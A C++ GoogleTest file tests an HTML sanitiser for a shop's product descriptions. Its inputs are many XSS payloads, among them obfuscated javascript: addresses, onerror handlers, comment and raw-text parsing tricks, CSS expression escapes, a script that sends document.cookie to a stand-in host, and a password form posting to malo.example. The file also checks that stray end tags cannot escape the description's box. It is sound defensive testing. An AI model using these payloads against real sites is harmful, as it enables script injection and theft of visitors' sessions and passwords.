// Descriptions cleaned of what could run a script in a visitor's browser or
// break the shop's page around them, as a browser reads them.

#include <gtest/gtest.h>
#include <gumbo.h>

#include <map>
#include <random>
#include <string>
#include <utility>
#include <vector>

#include "CasosTexto.h"
#include "sync/TextosTienda.h"

namespace {

// The shop's pages put a description in a box (a div) inside other boxes:
// divs within a section, a list item, a table cell. Each page here names its
// containers and what follows each of them (an id each), with the parent that
// must hold it, in the parent's order; the description is written in the box
// "caja". What follows
// holds its own text alone: no element of the description (a link, a bold
// text it left open) reaches it.
struct PaginaPrueba {
    // The name PaginasQueRompe reports when this page breaks.
    const char* porque;
    // Markup before the description; it always ends inside the open box "caja".
    const char* antes;
    // Closes the box and adds what follows it on the page.
    const char* despues;
    // Every id the page places, each with the id of the element that must hold it, listed in that
    // parent's child order. "body" names the body element, which has no id.
    std::vector<std::pair<const char*, const char*>> padres;  // id, id of its parent
    // Elements after the box that must end up holding exactly one text node.
    std::vector<const char*> siguientes;                      // ids that hold one text
};

// Built once, on first use, and shared by every test. The four layouts put the box directly in the
// body, in nested divs within a section, in a list item, and in a table cell.
const std::vector<PaginaPrueba>& PaginasPrueba() {
    static const std::vector<PaginaPrueba> p = {
        {"one box",
         "<div id=caja class=rte>",
         "</div><p id=pie>Pie</p>",
         {{"caja", "body"}, {"pie", "body"}},
         {"pie"}},
        {"divs within a section",
         "<section id=s><div id=d><div id=caja class=rte>",
         "</div><p id=tras-caja>a</p></div><p id=tras-d>b</p></section><p id=pie>c</p>",
         {{"s", "body"},
          {"d", "s"},
          {"caja", "d"},
          {"tras-caja", "d"},
          {"tras-d", "s"},
          {"pie", "body"}},
         {"tras-caja", "tras-d", "pie"}},
        {"a list item",
         "<ul id=u><li id=l><section id=s><div id=caja class=rte>",
         "</div><p id=tras-caja>a</p></section><p id=tras-s>b</p></li><li id=otro>c</li></ul>"
         "<p id=pie>d</p>",
         {{"u", "body"},
          {"l", "u"},
          {"s", "l"},
          {"caja", "s"},
          {"tras-caja", "s"},
          {"tras-s", "l"},
          {"otro", "u"},
          {"pie", "body"}},
         {"tras-caja", "tras-s", "otro", "pie"}},
        {"a table cell",
         "<table id=t><tbody id=tb><tr id=f><td id=celda><div id=caja class=rte>",
         "</div><p id=tras-caja>a</p></td><td id=otra>b</td></tr><tr id=otra-f><td>c</td></tr>"
         "</tbody></table><p id=pie>d</p>",
         {{"t", "body"},
          {"tb", "t"},
          {"f", "tb"},
          {"celda", "f"},
          {"caja", "celda"},
          {"tras-caja", "celda"},
          {"otra", "f"},
          {"otra-f", "tb"},
          {"pie", "body"}},
         {"tras-caja", "otra", "pie"}},
    };
    return p;
}

// The pages (by their reason) where `descripcion`, as HTML5's parser reads
// them, moves a container or what follows it out of its place: a description
// that stays in its box leaves every one where the page put it.
QStringList PaginasQueRompe(const QString& descripcion) {
    // The reasons of the broken pages, one each, in table order.
    QStringList rotas;
    for (const PaginaPrueba& p : PaginasPrueba()) {
        // The description sits between the page's markup inside a full document with a doctype, so
        // the HTML5 parser works in standards mode. The page's own markup has no blanks between
        // tags, so the only text nodes are the ones the page or the description wrote.
        const QByteArray pagina =
            (QStringLiteral("<!DOCTYPE html><html><head></head><body>") + QLatin1String(p.antes) +
             descripcion + QLatin1String(p.despues) + QStringLiteral("</body></html>"))
                .toUtf8();
        // gumbo_parse runs HTML5 tree building, so misnested, stray or unclosed tags are moved,
        // dropped or reopened as a browser does.
        GumboOutput* salida = gumbo_parse(pagina.constData());
        // Elements by id, built by an explicit-stack walk over the whole tree.
        std::map<std::string, const GumboNode*> porId;
        std::vector<const GumboNode*> pendientes{salida->root};
        while (!pendientes.empty()) {
            // Pops the most recently pushed node, so later siblings are visited before earlier
            // ones; the order does not matter to the checks below.
            const GumboNode* n = pendientes.back();
            pendientes.pop_back();
            // Only elements carry attributes and children; text and comment nodes are skipped.
            if (n->type != GUMBO_NODE_ELEMENT) continue;
            const GumboAttribute* id = gumbo_get_attribute(&n->v.element.attributes, "id");
            // Only the first element reached with a given id is recorded, so an element with a
            // repeated id, reached later, cannot replace that entry.
            if (id && !porId.count(id->value)) porId[id->value] = n;
            // The body is found by its tag, since the page gives it no id.
            if (n->v.element.tag == GUMBO_TAG_BODY) porId["body"] = n;
            for (unsigned i = 0; i < n->v.element.children.length; ++i)
                pendientes.push_back(static_cast<const GumboNode*>(n->v.element.children.data[i]));
        }
        // Each container holds what the page put in it, in its order, and
        // nothing else.
        std::map<std::string, std::vector<const GumboNode*>> esperados;
        // Starts true; any failed check turns it false, and the && stops further comparisons from
        // mattering.
        bool bien = true;
        // A listed child that is missing fails the page. Its nullptr placeholder keeps the later
        // children at their positions.
        for (const auto& [hijo, padre] : p.padres) {
            bien = bien && porId.count(hijo);
            // Groups the children under their parent in the listed order; the map's keys are the
            // parents' ids.
            esperados[padre].push_back(porId.count(hijo) ? porId[hijo] : nullptr);
        }
        // Each parent must exist and have exactly as many child nodes as listed, text included,
        // each at its place. Worked example for "one box" with the description "</div>x": the
        // first </div> closes caja early, "x" becomes a text node of the body, and the second
        // </div> is ignored. The body then holds caja, "x" and pie, 3 nodes against 2, so the page
        // breaks.
        for (const auto& [padre, hijos] : esperados) {
            const GumboNode* n = porId.count(padre) ? porId[padre] : nullptr;
            bien = bien && n && n->v.element.children.length == hijos.size();
            for (unsigned i = 0; bien && i < hijos.size(); ++i)
                bien = n->v.element.children.data[i] == hijos[i];
        }
        // An element the description left open is reopened by the parser around the follower's
        // text. For example, "<p><b>Oferta</p>" leaves b open, so the b is reopened inside pie and
        // pie's only child becomes a b element instead of a text node.
        for (const char* id : p.siguientes) {
            const GumboNode* n = porId.count(id) ? porId[id] : nullptr;
            bien = bien && n && n->v.element.children.length == 1 &&
                   static_cast<const GumboNode*>(n->v.element.children.data[0])->type ==
                       GUMBO_NODE_TEXT;
        }
        // The tree is freed once the checks are done; nothing read from it is used after this
        // line.
        gumbo_destroy_output(&kGumboDefaultOptions, salida);
        if (!bien) rotas << QLatin1String(p.porque);
    }
    return rotas;
}

// True when the description breaks none of the pages.
bool QuedaEnSuCaja(const QString& descripcion) { return PaginasQueRompe(descripcion).isEmpty(); }

// Descriptions read as a browser reads them: what it shows keeps its bytes,
// what runs or sends is gone, each change named.
TEST(DescripcionSegura, LasDescripcionesConservanElMarcadoQueSeMuestraYPierdenElQueSeEjecuta) {
    // Two C1 control characters, built from their code points. The first, in text, is expected to
    // become a blank; the second breaks up "javascript:" inside an address, and the whole address
    // must still go.
    const QString c1 = QString(QChar(0x85)), c1b = QString(QChar(0x80));
    // Cases with an empty change must come back byte for byte. The others name a piece of the
    // expected warning. A true last field stands for a shop that allows iframes, which changes
    // only the iframe cases.
    const std::vector<CasoTexto> casos = {
        // Ordinary markup: every byte stays.
        {"markup the shop accepts stays as written",
         "<p class=\"x\">Acero <b>templado</b><br/>Medidas: 3 &lt; 5</p>",
         "<p class=\"x\">Acero <b>templado</b><br/>Medidas: 3 &lt; 5</p>", ""},
        {"entities stay as written", "<p>Ca&ntilde;a &amp; sedal 5&nbsp;&#8364; &euro;</p>",
         "<p>Ca&ntilde;a &amp; sedal 5&nbsp;&#8364; &euro;</p>", ""},
        {"an https link",
         "<a href=\"https://www.ejemplo.es/ficha?a=1&amp;b=2\" target=_blank>F</a>",
         "<a href=\"https://www.ejemplo.es/ficha?a=1&amp;b=2\" target=_blank>F</a>", ""},
        {"an https picture", "<IMG SRC='https://cdn.ejemplo.es/f.jpg' alt=\"Foto\" width=200>",
         "<IMG SRC='https://cdn.ejemplo.es/f.jpg' alt=\"Foto\" width=200>", ""},
        {"mailto and relative addresses",
         "<a href=\"mailto:ventas@ejemplo.es\">v</a><a href=\"/es/12-broca.html#d\">b</a>"
         "<img src=\"img/a.jpg\" />",
         "<a href=\"mailto:ventas@ejemplo.es\">v</a><a href=\"/es/12-broca.html#d\">b</a>"
         "<img src=\"img/a.jpg\" />",
         ""},
        {"an address that only mentions javascript",
         "<a href=\"http://tienda/javascript-curso\">x</a>",
         "<a href=\"http://tienda/javascript-curso\">x</a>", ""},
        {"tables, lists and styles",
         "<table border=\"1\"><tr><td colspan=2 style=\"color:#c00\">x</td></tr></table>"
         "<ul><li>uno</li><li>dos</li></ul>",
         "<table border=\"1\"><tr><td colspan=2 style=\"color:#c00\">x</td></tr></table>"
         "<ul><li>uno</li><li>dos</li></ul>",
         ""},
        {"a less-than sign that opens no tag", "a < b y c <3", "a < b y c <3", ""},
        {"an ordinary comment stays", "<!-- nota --><p>x</p>", "<!-- nota --><p>x</p>", ""},
        {"the word onion in a text is no attribute", "<p>onion=rings</p>", "<p>onion=rings</p>",
         ""},
        {"an iframe the shop allows stays",
         "<iframe src=\"https://www.youtube.com/embed/abc\" width=\"560\" frameborder=\"0\" "
         "allowfullscreen></iframe>",
         "<iframe src=\"https://www.youtube.com/embed/abc\" width=\"560\" frameborder=\"0\" "
         "allowfullscreen></iframe>",
         "", true},
        // Comments as HTML5 ends them.
        {"an empty comment that ends at once", "<!--><img src=x onerror=alert(1)>", "<img src=x>",
         "comentarios"},
        {"a comment that ends with --!>", "<!-- x --!><img src=x onerror=alert(1)>", "<img src=x>",
         "atributos on"},
        {"the other empty comment", "<!---><img src=x onerror=alert(1)>-->", "<img src=x>-->",
         "comentarios"},
        {"a conditional comment", "<!--[if IE]><script>alert(1)</script><![endif]-->x", "x",
         "comentarios"},
        {"a comment never closed", "a<!-- b", "a", "comentarios"},
        {"markup declarations", "<![CDATA[<img src=x onerror=alert(1)>]]><?php x ?>y", "]]>y",
         "marcas que no son HTML"},
        // Raw-text elements go with what they hold.
        {"a style hiding a picture", "<style><img title=\"</style><img src=x onerror=alert(1)>\">",
         "<img src=x>\">", "elementos style"},
        {"a textarea hiding a picture",
         "<textarea><img title=\"</textarea><img src=x onerror=alert(1)>\">", "<img src=x>\">",
         "elementos textarea"},
        {"a title and a noscript", "<title>t</title><noscript><p>n</p></noscript>z", "z",
         "elementos noscript"},
        {"a script element goes with its content",
         "<p>Antes</p><script>document.location='http://x/?'+document.cookie</script><p>"
         "Después</p>",
         "<p>Antes</p><p>Después</p>", "elementos script"},
        {"in capitals, with attributes and a closing tag with blanks",
         "a<SCRIPT type=\"text/javascript\">x()</SCRIPT >b", "ab", "elementos script"},
        {"a script never closed takes the rest", "a<script>x()", "a", "elementos script"},
        {"a script element written with a slash", "a<script/src=//x.js></script>b", "ab",
         "elementos script"},
        {"a stray closing script tag", "a</script>b", "ab", "elementos script"},
        {"an iframe the shop does not allow goes with its content",
         "<p>x</p><iframe src=\"https://www.youtube.com/embed/abc\" width=1>y</iframe>", "<p>x</p>",
         "elementos iframe"},
        {"an allowed iframe still loses its script address and events",
         "<iframe src=\"javascript:alert(1)\" onload=\"x()\" width=1></iframe>",
         "<iframe width=1></iframe>", "javascript:", true},
        {"an allowed iframe never closed", "<p>x</p><iframe src=\"https://v.es/\">", "<p>x</p>",
         "iframe", true},
        // Elements that send or redirect go; their content stays.
        {"a refresh", "<meta http-equiv=\"refresh\" content=\"0;url=http://malo.example/\">Hola",
         "Hola", "elementos meta"},
        {"a base address", "<base href=\"http://malo.example/\"><a href=\"ficha.html\">x</a>",
         "<a href=\"ficha.html\">x</a>", "elementos base"},
        {"a form asking for a password",
         "<form action=\"http://malo.example/robo\"><p>Clave: <input type=\"password\" "
         "name=\"p\"></p><button>Entrar</button></form>",
         "<p>Clave: </p>Entrar", "elementos form"},
        {"a body with an event", "<body onload=alert(1)>x", "x", "elementos body"},
        {"svg with a script", "<svg><script>alert(1)</script><text>t</text></svg>", "t",
         "elementos svg"},
        {"a less-than sign before a tag that goes", "a <<xyz>img src=x onerror=alert(1)>",
         "a &lt;img src=x onerror=alert(1)>", "elementos xyz"},
        {"a tag the text ends inside", "<p>x</p><img src=x onerror=alert(1)", "<p>x</p>",
         "marcas que no son HTML"},
        // Attributes.
        {"an event attribute goes, the element stays",
         "<img src=\"a.jpg\" onerror=\"alert(1)\" alt='x'>", "<img src=\"a.jpg\" alt='x'>",
         "atributos on"},
        {"event attributes in any case and unquoted",
         "<div OnMouseOver=alert(1) class=c onclick = 'x'>t</div>", "<div class=c>t</div>",
         "atributos on"},
        {"a self-closing tag keeps its slash", "<img src=a.jpg onload=x() />", "<img src=a.jpg />",
         "atributos on"},
        {"attributes outside the list go", "<a href=\"f.html\" data-toggle=\"x\" srcdoc=y>f</a>",
         "<a href=\"f.html\">f</a>", "atributos data-toggle"},
        {"a style that runs a script", "<p style=\"width:expression(alert(1))\">x</p>", "<p>x</p>",
         "estilos"},
        {"a javascript: address goes", "<a href=\"javascript:alert(1)\">x</a>", "<a>x</a>",
         "javascript:"},
        {"a javascript: address written with entities, blanks and capitals",
         "<a title=t href=\" JaVa&#x09;Script&colon;alert(1)\">x</a>", "<a title=t>x</a>",
         "javascript:"},
        {"&NewLine; and &Tab; are decoded before the address is judged",
         "<a href=\"java&NewLine;scr&Tab;ipt&colon;alert(1)\">x</a>", "<a>x</a>", "javascript:"},
        {"with decimal references", "<a href=\"&#106;&#97;vascript:x()\">x</a>", "<a>x</a>",
         "javascript:"},
        {"a vbscript: address goes", "<a href='vbscript:msgbox(1)'>x</a>", "<a>x</a>",
         "javascript:"},
        {"a data: address goes", "<img src=\"data:image/svg+xml;base64,PHN2Zz4=\">", "<img>",
         "mailto: ni relativas"},
        // Control characters, C1 included.
        {"a C1 control character is a control character", "<p>a" + c1 + "b</p>", "<p>a b</p>",
         "U+0085"},
        {"a C1 control character inside a javascript: address",
         "<a href=\"java" + c1b + "script:alert(1)\">x</a>", "<a>x</a>", "U+0080"},
    };
    // Cleaned as a product description column, with each case's iframe setting.
    Comprueba(casos, [](const CasoTexto& c) {
        return LimpiaTextoTienda(QStringLiteral("ps_product_lang.description"), c.entrada,
                                 c.iframes);
    });
    // Each input is cleaned again because Comprueba keeps no results; every cleaned text, changed
    // or not, must also leave every test page as the page put it.
    for (const CasoTexto& c : casos)
        EXPECT_TRUE(QuedaEnSuCaja(
            LimpiaTextoTienda(QStringLiteral("ps_product_lang.description"), c.entrada, c.iframes)
                .texto))
            << c.porque;
}

// Markup that shows, plays or describes without running anything stays byte
// for byte; only its addresses are judged, each one (every candidate of a
// srcset, a video's poster, an image map's links), and styles lose only what
// runs or covers the page.
TEST(DescripcionSegura, LasDescripcionesConservanElMarcadoQueNoEjecutaNada) {
    // Unchanged markup first, then the cases where one address or one style goes. Only the
    // offending attribute is dropped; the element and its other attributes stay as written.
    const std::vector<CasoTexto> casos = {
        {"a video with its sources, subtitles, poster and fallback text",
         "<video controls poster=\"https://cdn.ejemplo.es/p.jpg\" width=\"640\"><source "
         "src=\"https://cdn.ejemplo.es/v.mp4\" type=\"video/mp4\"><track kind=\"captions\" "
         "src=\"subt.vtt\" srclang=\"es\" label=\"Español\" default>Su navegador no muestra "
         "vídeos</video>",
         "<video controls poster=\"https://cdn.ejemplo.es/p.jpg\" width=\"640\"><source "
         "src=\"https://cdn.ejemplo.es/v.mp4\" type=\"video/mp4\"><track kind=\"captions\" "
         "src=\"subt.vtt\" srclang=\"es\" label=\"Español\" default>Su navegador no muestra "
         "vídeos</video>",
         ""},
        {"an audio clip",
         "<audio controls loop muted preload=\"none\" src=\"/docs/demo.mp3\">"
         "Audio</audio>",
         "<audio controls loop muted preload=\"none\" src=\"/docs/demo.mp3\">Audio</audio>", ""},
        {"a picture with sources for each screen and a srcset",
         "<picture><source srcset=\"f-800.webp 800w, f-400.webp 400w\" type=\"image/webp\" "
         "media=\"(min-width: 600px)\"><img src=\"f.jpg\" srcset=\"f.jpg 1x, "
         "https://cdn.ejemplo.es/f@2x.jpg 2x\" sizes=\"(max-width: 600px) 100vw, 50vw\" "
         "alt=\"Foto\"></picture>",
         "<picture><source srcset=\"f-800.webp 800w, f-400.webp 400w\" type=\"image/webp\" "
         "media=\"(min-width: 600px)\"><img src=\"f.jpg\" srcset=\"f.jpg 1x, "
         "https://cdn.ejemplo.es/f@2x.jpg 2x\" sizes=\"(max-width: 600px) 100vw, 50vw\" "
         "alt=\"Foto\"></picture>",
         ""},
        {"an image map",
         "<img src=\"plano.png\" usemap=\"#plano\" alt=\"Plano\"><map name=\"plano\"><area "
         "shape=\"rect\" coords=\"0,0,100,50\" href=\"/es/12-broca.html\" alt=\"Broca\" "
         "target=\"_blank\"></map>",
         "<img src=\"plano.png\" usemap=\"#plano\" alt=\"Plano\"><map name=\"plano\"><area "
         "shape=\"rect\" coords=\"0,0,100,50\" href=\"/es/12-broca.html\" alt=\"Broca\" "
         "target=\"_blank\"></map>",
         ""},
        {"a fieldset with its legend and labels: their words stay apart",
         "<fieldset><legend>Medidas</legend><label>Largo</label> 30 cm<br><label>Ancho</label> "
         "20 cm</fieldset>",
         "<fieldset><legend>Medidas</legend><label>Largo</label> 30 cm<br><label>Ancho</label> "
         "20 cm</fieldset>",
         ""},
        {"text the editor hid stays hidden", "<p>Visible</p><p hidden>Nota interna</p>",
         "<p>Visible</p><p hidden>Nota interna</p>", ""},
        {"microdata",
         "<div itemscope itemtype=\"https://schema.org/Product\" itemid=\"urn:ean:84123\"><span "
         "itemprop=\"name\">Broca</span><span itemprop=\"brand\" itemscope itemref=\"m\">"
         "</span></div>",
         "<div itemscope itemtype=\"https://schema.org/Product\" itemid=\"urn:ean:84123\"><span "
         "itemprop=\"name\">Broca</span><span itemprop=\"brand\" itemscope itemref=\"m\">"
         "</span></div>",
         ""},
        {"a text's language, both ways", "<p lang=\"en\" xml:lang=\"en\">Drill</p>",
         "<p lang=\"en\" xml:lang=\"en\">Drill</p>", ""},
        {"properties whose names merely contain behavior",
         "<div style=\"scroll-behavior: smooth; overscroll-behavior-x: contain\">x</div>",
         "<div style=\"scroll-behavior: smooth; overscroll-behavior-x: contain\">x</div>", ""},
        {"CSS escapes that write a font's name and quotation marks",
         "<span style=\"font-family: '\\5FAE\\8F6F\\96C5\\9ED1', sans-serif\">x</span><q "
         "style=\"quotes: '\\201C' '\\201D'\">y</q>",
         "<span style=\"font-family: '\\5FAE\\8F6F\\96C5\\9ED1', sans-serif\">x</span><q "
         "style=\"quotes: '\\201C' '\\201D'\">y</q>",
         ""},
        {"positions that do not pin",
         "<div style=\"position: relative\"><span "
         "style=\"position:absolute;top:0\">x</span></div>",
         "<div style=\"position: relative\"><span style=\"position:absolute;top:0\">x</span>"
         "</div>",
         ""},
        {"a picture from an https address in a style",
         "<div style=\"background: url('https://cdn.ejemplo.es/f.jpg')\">x</div>",
         "<div style=\"background: url('https://cdn.ejemplo.es/f.jpg')\">x</div>", ""},
        // Every address is judged.
        {"a srcset candidate that is a script address",
         "<img src=\"a.jpg\" srcset=\"a.jpg 1x, javascript:alert(1) 2x\">", "<img src=\"a.jpg\">",
         "javascript:"},
        {"a srcset candidate that is a data: address, commas and all",
         "<img srcset=\"b.jpg 2x,data:image/png;base64,AAAA 1x\" alt=x>", "<img alt=x>",
         "mailto: ni relativas"},
        {"a srcset candidate written with references",
         "<img srcset=\"a.jpg 1x, &#106;avascript&colon;x() 2x\">", "<img>", "javascript:"},
        {"a video's poster", "<video poster=\"javascript:alert(1)\" controls></video>",
         "<video controls></video>", "javascript:"},
        {"an image map's link",
         "<map name=m><area href=\"javascript:alert(1)\" coords=\"0,0,1,1\">"
         "</map>",
         "<map name=m><area coords=\"0,0,1,1\"></map>", "javascript:"},
        {"a source's address", "<audio><source src=\"data:audio/wav;base64,AAAA\"></audio>",
         "<audio><source></audio>", "mailto: ni relativas"},
        {"a track's address", "<video><track src=\"vbscript:x\" kind=subtitles></video>",
         "<video><track kind=subtitles></video>", "javascript:"},
        {"event attributes on the media elements",
         "<video src=v.mp4 onplay=\"x()\"></video><label onclick=x()>a</label>",
         "<video src=v.mp4></video><label>a</label>", "atributos on"},
        // Styles lose what runs or covers the page.
        {"the behavior property", "<p style=\"behavior: url(x.htc)\">x</p>", "<p>x</p>",
         "estilos con scripts"},
        {"the behavior property with a vendor's prefix or a hack",
         "<p style=\"-ms-behavior:url(x.htc)\">x</p><p "
         "style=\"color:red;_behavior:url(x.htc)\">y</p>",
         "<p>x</p><p>y</p>", "estilos con scripts"},
        {"a CSS escape that writes an expression",
         "<p style=\"width: \\65xpression(alert(1))\">x</p>", "<p>x</p>", "estilos con scripts"},
        {"a CSS escape that writes a script address",
         "<p style=\"background: url(j\\61vascript:alert(1))\">x</p>", "<p>x</p>",
         "estilos con scripts"},
        {"a quoted data: address in a style",
         "<p style=\"background: url('data:image/svg+xml;base64,PHN2Zz4=')\">x</p><p "
         "style='background: URL( &quot;data:image/png;base64,AAAA&quot;)'>y</p>",
         "<p>x</p><p>y</p>", "estilos con scripts"},
        {"a link pinned over the whole page",
         "<a href=\"https://otra.example/\" style=\"position:fixed;top:0;left:0;width:100%;"
         "height:100%\">Oferta</a>",
         "<a href=\"https://otra.example/\">Oferta</a>", "position: fixed"},
        {"position: fixed in capitals, with blanks, important or escaped",
         "<div style=\"POSITION : Fixed !important\">a</div><div "
         "style=\"posit\\69on:fixed\">b</div>",
         "<div>a</div><div>b</div>", "position: fixed"},
    };
    // Same cleaning as the first test; these cases are not run through the page check.
    Comprueba(casos, [](const CasoTexto& c) {
        return LimpiaTextoTienda(QStringLiteral("ps_product_lang.description"), c.entrada,
                                 c.iframes);
    });
}

// A description is one box of the shop's page: what it opens is closed at its
// end, and end tags that would close the page's own elements go, so that the
// page's next paragraphs and footer stay out of it.
TEST(DescripcionSegura, LoQueAbreUnaDescripcionSeCierraEnElla) {
    // What stays open is closed at the description's end, innermost first, and the warning lists
    // those names in that order. The first case shows the tbody the parser adds by itself: it is
    // closed too, so the output gets a "</tbody>" the input never opened. In the third case the b
    // is still open once the paragraph ends, so its "</b>" goes after "</p>". The unchanged cases
    // are those whose open elements the page's end closes the same way.
    const std::vector<CasoTexto> casos = {
        {"a table never closed", "<table><tr><td>Largo</td><td>30 cm",
         "<table><tr><td>Largo</td><td>30 cm</td></tr></tbody></table>",
         "sin cerrar td, tr, tbody, table"},
        {"a link never closed", "<p>Ver <a href=\"/es/ficha.html\">la ficha",
         "<p>Ver <a href=\"/es/ficha.html\">la ficha</a></p>", "sin cerrar a, p"},
        {"bold text the paragraph's end leaves open", "<p><b>Oferta</p>", "<p><b>Oferta</p></b>",
         "sin cerrar b"},
        {"a table closed but its cell's link not",
         "<table><tr><td><a href=x>y</td></tr></table><i>z",
         "<table><tr><td><a href=x>y</td></tr></table><i>z</i>", "sin cerrar i"},
        {"an unclosed link that holds a whole table",
         "<a href=\"/es/ficha.html\"><table><tr><td>x</td></tr></table>",
         "<a href=\"/es/ficha.html\"><table><tr><td>x</td></tr></table></a>", "sin cerrar a"},
        {"end tags that would close the page's box", "</div></div><p>x</p>", "<p>x</p>",
         "etiquetas de cierre sueltas </div>"},
        {"a stray end tag and a table never closed", "<p>a</span></p></div><table><tr><td>b",
         "<p>a</p><table><tr><td>b</td></tr></tbody></table>",
         "etiquetas de cierre sueltas </span>, </div>"},
        // What the page's end closes alike, alone or in the page, stays.
        {"a paragraph never closed", "<p>Acero templado", "<p>Acero templado", ""},
        {"details never closed", "<details><summary>Más</summary>Texto",
         "<details><summary>Más</summary>Texto", ""},
        {"list items closed by the next one", "<ul><li>uno<li>dos</ul>", "<ul><li>uno<li>dos</ul>",
         ""},
        {"a stray end tag that closes nothing", "<p>a</b></p>", "<p>a</b></p>", ""},
        {"a line break written as an end tag", "a</br>b", "a</br>b", ""},
    };
    // Same cleaning call as above.
    Comprueba(casos, [](const CasoTexto& c) {
        return LimpiaTextoTienda(QStringLiteral("ps_product_lang.description"), c.entrada,
                                 c.iframes);
    });
    // Runs both checks for every case.
    for (const CasoTexto& c : casos) {
        // A case with a change must have an input that breaks some page, so that no change is made
        // where none was needed; unchanged cases are not tested here.
        EXPECT_FALSE(QuedaEnSuCaja(c.entrada) && *c.cambio != 0) << c.porque;
        // And whatever came back, changed or not, breaks no page.
        EXPECT_TRUE(QuedaEnSuCaja(
            LimpiaTextoTienda(QStringLiteral("ps_product_lang.description"), c.entrada, c.iframes)
                .texto))
            << c.porque;
    }
}

}  // namespace

namespace {

// Cleans as a product description, with iframes not allowed.
TextoLimpio Descripcion(const QString& html) {
    return LimpiaTextoTienda(QStringLiteral("ps_product_lang.description"), html, false);
}

// Inside a page, an end tag closes the nearest open element of its name,
// the page's own when the description did not open one: such tags go, and
// the tags the description's own reading ignores with them.
TEST(DescripcionSegura, UnaDescripcionNoCierraLosContenedoresDeLaPagina) {
    // End tags that would close the page's box, section, list item, row, table or cell go, and a
    // "<td>" outside a table of its own goes too, since it would open a cell in the page's row;
    // its text stays. An end tag that matches only the description's own elements stays. So does
    // "</span>", which matches nothing open on any test page.
    const std::vector<CasoTexto> casos = {
        {"a text that closes the box it is in", "texto</div>", "texto",
         "etiquetas de cierre sueltas </div>"},
        {"one end tag more than it opened", "<div>a</div></div>", "<div>a</div>",
         "etiquetas de cierre sueltas </div>"},
        {"the section around the box", "x</section>", "x",
         "etiquetas de cierre sueltas </section>"},
        {"the list item around the box", "x</li>", "x", "etiquetas de cierre sueltas </li>"},
        {"the table cell around the box", "x</td>", "x", "etiquetas de cierre sueltas </td>"},
        {"the row, the table and a list around it", "<p>a</p></tr></table></ul>", "<p>a</p>",
         "etiquetas de cierre sueltas </tr>, </table>, </ul>"},
        {"its own list closed, then the page's item", "<ul><li>uno</li></ul></li><p>dos</p>",
         "<ul><li>uno</li></ul><p>dos</p>", "etiquetas de cierre sueltas </li>"},
        {"its own table closed, then the page's cell", "<table><tr><td>a</td></tr></table></td>b",
         "<table><tr><td>a</td></tr></table>b", "etiquetas de cierre sueltas </td>"},
        {"a cell outside any table of its own would open one in the page's row", "a<td>b</td>",
         "ab", "etiquetas de apertura sueltas <td>"},
        // What closes only its own stays as written.
        {"nested boxes of its own", "<div><section><p>x</p></section></div>",
         "<div><section><p>x</p></section></div>", ""},
        {"a table of its own", "<table><tr><td>x</td></tr></table>",
         "<table><tr><td>x</td></tr></table>", ""},
        {"list items without their list", "<li>uno</li><li>dos</li>", "<li>uno</li><li>dos</li>",
         ""},
        {"an end tag that closes nothing of the page", "<p>a</span></p>", "<p>a</span></p>", ""},
    };
    // Descripcion ignores each case's iframe field.
    Comprueba(casos, [](const CasoTexto& c) { return Descripcion(c.entrada); });
    for (const CasoTexto& c : casos) {
        SCOPED_TRACE(c.porque);
        // A case with a change must break at least one page before cleaning.
        if (*c.cambio != 0) {
            EXPECT_FALSE(PaginasQueRompe(c.entrada).isEmpty());
        }
        // After cleaning, every case must break none of the pages.
        EXPECT_EQ(PaginasQueRompe(Descripcion(c.entrada).texto), QStringList());
    }
}

// Tag soup as an ERP's notes may hold it, from a fixed seed: whatever the
// description, once cleaned it leaves every container of every page where it
// was, and a description that already did is sent as written.
TEST(DescripcionSegura, FragmentosAlAzarNoCierranLosContenedoresDeLaPagina) {
    // Block, formatting, list and table elements: the ones HTML5 closes early, reorders or reopens
    // in different ways.
    const QStringList nombres = {"div", "section", "article", "p",  "b",  "span",      "a",
                                 "ul",  "ol",      "li",      "dl", "dd", "table",     "tbody",
                                 "tr",  "td",      "th",      "h3", "em", "blockquote"};
    // A fixed seed, so each run draws the same fragments and a failure comes back the same way.
    std::mt19937 azar(20261216);
    // A number from 0 to n-1, by the remainder of one draw.
    auto uno = [&](int n) { return static_cast<int>(azar() % static_cast<unsigned>(n)); };
    int rompian = 0;
    // Three thousand fragments, each checked on its own.
    for (int k = 0; k < 3000; ++k) {
        QString fragmento;
        // One to eight tokens. The countdown t labels the text tokens, so texts in one fragment
        // read, for example, "t3" and "t1".
        for (int t = 1 + uno(8); t > 0; --t) {
            // The name is drawn for every token, text included, so each token uses exactly two
            // draws.
            const QString& nombre = nombres[uno(static_cast<int>(nombres.size()))];
            // Text, start tag and end tag, each drawn with one chance in three.
            switch (uno(3)) {
                case 0:
                    fragmento += QStringLiteral("t%1").arg(t);
                    break;
                case 1:
                    fragmento += u'<' + nombre + u'>';
                    break;
                default:
                    fragmento += QStringLiteral("</") + nombre + u'>';
            }
        }
        SCOPED_TRACE(fragmento.toStdString());
        // The cleaned fragment, then whether the raw one broke any page.
        const TextoLimpio r = Descripcion(fragmento);
        const bool rompia = !PaginasQueRompe(fragmento).isEmpty();
        // Counts the raw fragments that break a page, for the bounds checked at the end.
        rompian += rompia;
        // Whatever was drawn, the cleaned text breaks no page.
        EXPECT_EQ(PaginasQueRompe(r.texto), QStringList());
        // A fragment that already stays in its box must come back exactly as written.
        if (!rompia) {
            EXPECT_EQ(r.texto, fragmento);
        }
        // No warning may contain "como texto"; these fragments are to be settled without any
        // change reported in those words.
        EXPECT_FALSE(r.cambios.join('|').contains(QStringLiteral("como texto")))
            << r.cambios.join('|').toStdString();
    }
    // The draw holds both kinds, and most fragments break some page.
    EXPECT_GT(rompian, 300);
    // Not every fragment breaks a page, so the unchanged path is drawn as well.
    EXPECT_LT(rompian, 3000);
}

}  // namespace
